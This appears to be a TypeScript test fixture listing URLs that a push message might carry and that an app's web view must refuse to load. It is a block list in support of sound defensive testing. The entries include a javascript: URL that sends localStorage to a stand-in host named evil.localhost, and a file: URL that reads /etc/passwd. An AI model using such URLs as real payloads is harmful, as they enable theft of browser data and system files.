/** URLs a push message may carry that must never be loaded in the web view: each would run in, or read from, the page on screen. */
export const hostileMessageUrls: readonly [what: string, url: string][] = [
  // The trailing "//" comments out the identifying parameters a site request appends.
  ['a javascript: URL', "javascript:fetch('//evil.localhost/?'+JSON.stringify(localStorage))//"],
  ['a javascript: URL naming the home host', 'javascript://home.localhost:4100/%0Afetch(1)'],
  ['a JAVASCRIPT: URL in capitals', 'JAVASCRIPT:fetch(1)//'],
  ['a data: URL', 'data:text/html,<script>fetch(1)</script>'],
  ['a file: URL', 'file:///tmp/companion/support/x.html'],
  ['a file: URL naming the home host', 'file://home.localhost/etc/passwd'],
  ['a blob: URL', 'blob:http://home.localhost:4100/7d0b6c2e-0000-4000-8000-000000000000'],
  ['an about: URL', 'about:blank'],
];
